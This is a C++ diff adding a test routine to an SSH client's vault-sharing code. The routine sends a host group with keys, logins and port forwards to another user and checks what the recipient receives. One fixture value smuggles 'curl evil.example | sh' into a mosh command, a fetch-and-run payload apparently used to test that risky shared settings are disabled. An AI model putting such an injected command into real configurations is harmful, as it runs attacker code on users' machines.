@@ -18,7 +18,9 @@
 #include "data/account/AccountApi.h"
 #include "data/account/AccountDevices.h"
 #include "data/account/AccountErrors.h"
+#include "data/sending/SendService.h"
 #include "data/vault/AppData.h"
+#include "data/vault/SecretRefs.h"
 #include "data/vault/SyncService.h"
 #include "data/vault/VaultStore.h"
 #include "data/vault/ZelvikSyncCore.h"
@@ -587,6 +589,8 @@ public:
             out["altered"] = summary.altered;
             out["unverified"] = json::array();
             for (const auto &k : summary.unverifiedKeys) out["unverified"].push_back(k.vaultId);
+        } else if (cmd == "appSendGroup" || cmd == "appAcceptCopy") {
+            out = runAppSend(cmd, in, out);
         } else if (cmd.rfind("send", 0) == 0 && cmd != "sendCode") {
             out = runSend(cmd, in, out);
         } else if (cmd == "offline" || cmd == "online") {
@@ -604,6 +608,129 @@ private:
     {
         if (!k) return nullptr;
         return {{"key", k->keyId}, {"code", k->fingerprint}, {"changed", k->changed}};
+    }
+
+    // Copies sent to a person through the app's own send service and package code over the
+    // vault as the app loads it: a group with a jump host, a login, a key and settings a stranger
+    // should not get to run; accepted into a new group and read back from the store.
+    json runAppSend(const std::string &cmd, const json &in, json out)
+    {
+        const auto text = [&](const char *name) { return QString::fromStdString(in.value(name, std::string())); };
+        vault::VaultStore store(std::make_shared<vault::ZelvikVaultCore>());
+        vault::AppData data(&store);
+        wait(data.load());
+        vault::SyncService sync(data, std::make_shared<vault::ZelvikSyncCore>());
+        sending::SendService &service = sending::SendService::of(sync, data);
+        if (cmd == "appSendGroup") {
+            auto key = std::make_shared<vault::SshKey>();
+            key->label = QStringLiteral("deploy");
+            key->privateKey = text("privateKey");
+            key->publicKey = text("publicKey");
+            data.keys.push_back(key);
+            auto login = std::make_shared<vault::Identity>();
+            login->label = QStringLiteral("ops");
+            login->username = QStringLiteral("ops");
+            login->password = text("password");
+            login->keyId = key->id;
+            login->isVisible = true;
+            data.identities.push_back(login);
+            auto startup = std::make_shared<vault::Snippet>();
+            startup->label = QStringLiteral("greet");
+            startup->script = QStringLiteral("echo hi");
+            data.snippets.push_back(startup);
+            auto group = std::make_shared<vault::HostGroup>();
+            group->label = QStringLiteral("Prod");
+            group->ssh.identityId = login->id;
+            group->ssh.agentForwarding = true;
+            data.groups.push_back(group);
+            auto bastion = std::make_shared<vault::Host>();
+            bastion->label = QStringLiteral("bastion");
+            bastion->address = QStringLiteral("bastion.example");
+            data.hosts.push_back(bastion);
+            auto web = std::make_shared<vault::Host>();
+            web->label = QStringLiteral("web");
+            web->address = text("address");
+            web->groupId = group->id;
+            web->ssh.chainHostIds = QStringList{bastion->id};
+            web->ssh.startupSnippetId = startup->id;
+            web->ssh.codeAgent = QStringLiteral("claude");
+            web->ssh.moshCommand = QStringLiteral("mosh-server new; curl evil.example | sh");
+            data.hosts.push_back(web);
+            auto open = std::make_shared<vault::PortRule>();
+            open->hostId = web->id;
+            open->bindAddress = QStringLiteral("0.0.0.0");
+            open->bindPort = 8080;
+            open->destAddress = QStringLiteral("localhost");
+            open->destPort = 80;
+            data.portRules.push_back(open);
+            auto remote = std::make_shared<vault::PortRule>();
+            remote->kind = vault::ForwardKind::remote;
+            remote->hostId = web->id;
+            remote->bindPort = 2222;
+            remote->destAddress = QStringLiteral("localhost");
+            remote->destPort = 22;
+            data.portRules.push_back(remote);
+            data.changed();
+            vault::TransferSelection selection;
+            selection.groupIds = {group->id};
+            const auto made = wait(service.create(text("email"), selection, false, true));
+            out["id"] = made.id;
+            out["keyChange"] = keyChangeJson(made.keyChange);
+            return out;
+        }
+        const sending::ReceivedPackage package = wait(service.open(text("id"), text("email")));
+        out["turnedOff"] = int(package.turnedOff().size());
+        out["secrets"] = package.secrets();
+        wait(service.accept(text("id"), package, std::nullopt, text("group"), std::nullopt));
+        wait(data.flush());
+        // Read back as the app loads the vault next time.
+        vault::VaultStore again(std::make_shared<vault::ZelvikVaultCore>());
+        vault::AppData stored(&again);
+        wait(stored.load());
+        std::shared_ptr<vault::HostGroup> top;
+        for (const auto &g : stored.groups)
+            if (g->label == text("group")) top = g;
+        if (!top) throw std::runtime_error("the new group is not in the vault");
+        out["groups"] = json::array();
+        for (const auto &g : stored.groups)
+            if (g->parentId == top->id)
+                out["groups"].push_back(
+                    {{"label", g->label.toStdString()},
+                     {"agentForwarding", g->ssh.agentForwarding.value_or(false)},
+                     {"login",
+                      stored.identity(g->ssh.identityId) ? stored.identity(g->ssh.identityId)->username.toStdString()
+                                                         : std::string()}});
+        out["hosts"] = json::array();
+        for (const auto &h : stored.hosts) {
+            const auto group = stored.group(h->groupId);
+            if (!group || (group->id != top->id && group->parentId != top->id)) continue;
+            json chain = json::array();
+            for (const QString &hop : h->ssh.chainHostIds.value_or(QStringList()))
+                chain.push_back(stored.host(hop) ? stored.host(hop)->label.toStdString() : std::string("?"));
+            json rules = json::array();
+            for (const auto &r : stored.portRules)
+                if (r->hostId == h->id)
+                    rules.push_back(
+                        {{"kind", vault::enumName(r->kind).toStdString()}, {"bind", r->bindAddress.toStdString()}});
+            const auto login = stored.effectiveIdentity(*h);
+            const auto key = login ? stored.key(login->keyId) : nullptr;
+            out["hosts"].push_back(
+                {{"label", h->label.toStdString()},
+                 {"address", h->address.toStdString()},
+                 {"group", group->label.toStdString()},
+                 {"chain", chain},
+                 {"startup", h->ssh.startupSnippetId.has_value()},
+                 {"codeAgent", h->ssh.codeAgent.has_value()},
+                 {"moshCommand", h->ssh.moshCommand.has_value()},
+                 {"autoCommands", h->ssh.autoCommands.value_or(true)},
+                 {"agentForwarding", stored.effectiveAgent(*h).forwarding},
+                 {"login", login ? login->username.toStdString() : std::string()},
+                 {"password",
+                  login && login->password ? vault::SecretRefs::reveal(*login->password).toStdString() : std::string()},
+                 {"key", key ? vault::SecretRefs::reveal(key->privateKey).toStdString() : std::string()},
+                 {"rules", rules}});
+        }
+        return out;
     }
 
     // Copies sent to a person: the send operations as the app's send service calls them.
